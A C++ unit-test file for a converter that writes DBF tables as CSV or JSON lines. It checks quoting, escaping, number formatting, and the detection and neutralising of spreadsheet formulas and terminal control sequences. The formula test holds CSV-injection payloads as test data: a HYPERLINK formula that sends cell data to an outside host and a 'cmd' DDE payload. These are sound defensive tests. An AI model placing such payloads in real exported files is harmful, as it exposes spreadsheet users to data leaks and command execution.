#include "tools/convert/text_rows.h"

#include <gtest/gtest.h>

#include "tests/support/foreign_table.h"
#include "tests/support/temp_dir.h"

namespace tarsel::convert {
namespace {

TEST(TextRows, CsvValuesAreQuotedOnlyWhenTheyMustBe) {
  struct Case {
    std::string_view value, csv;
  };
  const Case kCases[] = {
      {"plain", "plain"},           {"a,b", "\"a,b\""},         {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\""}, {"lf\n", "\"lf\n\""}, {"", ""}, {"\"", "\"\"\"\""},
      {"  lead", "  lead"},
  };
  for (const auto& c : kCases) {
    std::string out;
    append_csv_value(c.value, out);
    EXPECT_EQ(out, c.csv) << c.value;
  }
}

// DEL (7F) is escaped too, though JSON demands it only below 20 hex, while the accented letter
// passes through as UTF-8.
TEST(TextRows, JsonStringsEscapeEveryControlCharacter) {
  std::string out;
  append_json_string("a\"b\\c\r\n\t\x01\x1A\x7F\u00E9", out);
  EXPECT_EQ(out, "\"a\\\"b\\\\c\\r\\n\\t\\u0001\\u001a\\u007f\u00E9\"");
}

TEST(TextRows, NumbersAsStoredBecomeJsonNumbers) {
  struct Case {
    std::string_view stored, json;
  };
  // JSON allows no plus sign, no spare leading zero and no point without digits on both sides; the
  // zero ending 12.50 stays.
  constexpr Case kCases[] = {{"12.50", "12.50"}, {"-.5", "-0.5"}, {".5", "0.5"},     {"12.", "12"},
                             {"007", "7"},       {"0", "0"},       {"-0.25", "-0.25"}, {"+3", "3"},
                             {"00.5", "0.5"}};
  for (const auto& c : kCases) {
    std::string out;
    append_json_number(c.stored, out);
    EXPECT_EQ(out, c.json) << c.stored;
  }
}

TEST(TextRows, CellsBeginningLikeAFormulaThatAreNoNumberAreFormulas) {
  struct Case {
    std::string_view text;
    bool formula;
  };
  constexpr Case kCases[] = {
      {"=HYPERLINK(\"http://x/?\"&A1)", true}, {"+1+cmd|' /C calc'!A0", true}, {"-2+3", true},
      {"@SUM(A1)", true},  {"\tx", true},      {"\rx", true},      {"-", true},  {"+", true},
      {"-5", false},       {"+1.5", false},     {"-.5e-3", false},  {"12", false}, {"a=b", false},
      {" =1", false},      {"", false},         {"1e", false},
  };
  for (const Case& c : kCases) EXPECT_EQ(spreadsheet_formula(c.text), c.formula) << c.text;
}

// The CSV of a table of one character field per record, its column named
// `column`, with `options`.
std::string csv_of(const std::string& column, const std::vector<std::string>& values, TextRowOptions options,
                   RowNotes& notes) {
  testing::TempDir dir;
  testing::ForeignTable t;
  t.fields = {tables::DbfField{column, 'C', 30, 0, 0}};
  for (const std::string& v : values) t.records.push_back(" " + v);
  dir.write("T.DBF", testing::foreign_table_bytes(t));
  SourceTable source;
  std::string error;
  EXPECT_TRUE(open_source((dir / "T.DBF").string(), source, error)) << error;
  std::unique_ptr<platform::Utf8Decoder> decoder;
  EXPECT_TRUE(platform::Utf8Decoder::open("ISO-8859-1", decoder).ok());
  RecordCells cells(source, *decoder, CellOptions{});
  options.deleted_column = false;
  options.lf = true;
  const TextRows rows(options, cells.columns());
  std::string out;
  rows.append_header(out, notes);
  for (std::uint32_t r = 1; r <= source.table.record_count(); ++r) {
    cells.decode(source.table.record(r));
    rows.append_row(cells, false, out, notes);
  }
  return out;
}

TEST(TextRows, FormulaCellsAndNulBytesAreCountedAndMadeSafeOnRequest) {
  const std::vector<std::string> values = {"=1+1", "-5", "plain", "@x,y", std::string("a\0b\0c", 5)};
  RowNotes as_they_are;
  EXPECT_EQ(csv_of("=NAME", values, TextRowOptions{}, as_they_are),
            std::string("=NAME\n=1+1\n-5\nplain\n\"@x,y\"\na\0b\0c\n", 33));
  EXPECT_EQ(as_they_are.formula_cells, 3u);  // the column name too
  EXPECT_EQ(as_they_are.nul_bytes, 2u);

  TextRowOptions safe;
  safe.spreadsheet_safe = true;
  RowNotes made_safe;
  EXPECT_EQ(csv_of("=NAME", values, safe, made_safe), "'=NAME\n'=1+1\n-5\nplain\n\"'@x,y\"\nabc\n");
  EXPECT_EQ(made_safe.formula_cells, 3u);
  EXPECT_EQ(made_safe.nul_bytes, 2u);
}

TEST(TextRows, RowsForATerminalShowTheirControlBytesAndKeepTheirLineEnds) {
  TextRowOptions terminal;
  terminal.terminal = platform::VisibleForm{true, true};
  RowNotes notes;
  EXPECT_EQ(csv_of("N\x1b]2;X\x07", {"\x1b[2J", "a\x9b" "b", "tab\there"}, terminal, notes),
            "N\\x1b]2;X\\x07\n\\x1b[2J\na\\xc2\\x9bb\ntab\there\n");
  terminal.form = TextForm::kJsonLines;
  EXPECT_EQ(csv_of("N", {"a\x9b" "b"}, terminal, notes), "{\"N\":\"a\\xc2\\x9bb\"}\n");
}

TEST(TextRows, CsvForOtherLocalesAndLoaders) {
  // A value is quoted for the delimiter chosen, and no longer for a comma.
  std::string out;
  append_csv_value("a;b", out, ';');
  append_csv_value("a,b", out, ';');
  append_csv_value("a\tb", out, '\t');
  EXPECT_EQ(out, "\"a;b\"a,b\"a\tb\"");

  // The byte order mark comes first, and the header is separated the same way.
  TextRowOptions o;
  o.delimiter = ';';
  o.bom = true;
  o.null_text = "\\N";
  o.lf = true;
  const TextRows rows(o, {Column{0, "A", 'C', 1, 0}, Column{1, "\\N", 'C', 1, 0}});
  std::string header;
  RowNotes notes;
  rows.append_header(header, notes);
  EXPECT_EQ(header, "\xEF\xBB\xBF" "A;\"\\N\";_deleted\n") << "a text equal to the null text is quoted";
}

}  // namespace
}  // namespace tarsel::convert
